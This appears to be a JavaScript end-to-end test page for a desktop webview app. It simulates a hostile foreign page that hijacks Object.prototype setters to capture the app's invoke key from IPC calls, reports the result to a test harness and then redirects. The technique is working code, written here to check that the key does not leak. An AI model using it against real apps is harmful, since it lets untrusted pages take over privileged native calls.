// A foreign top-level page that takes the invoke key out of the page API with a setter on
// Object.prototype, reports "stolen" with it (null when it found none), then sends the window on
// to the `to` address.
(function () {
  "use strict";
  var stolen = null;
  ["args", "bytes"].forEach(function (field) {
    Object.defineProperty(Object.prototype, field, {
      configurable: true,
      set: function (v) {
        if (typeof this.key === "string" && stolen === null) stolen = this.key;
        Object.defineProperty(this, field, { value: v, writable: true, enumerable: true,
                                             configurable: true });
      },
    });
  });
  var sent = window.__DESKVIEW__ ? window.__DESKVIEW__.core.invoke("orvel_app_ready", {})
                                 : Promise.resolve();
  delete Object.prototype.args;
  delete Object.prototype.bytes;
  var to = new URLSearchParams(location.search).get("to");
  function report() {
    window.__e2e.report("stolen", { key: stolen }).then(function () {
      if (to) location.assign(to);
    });
  }
  sent.then(report, report);
})();
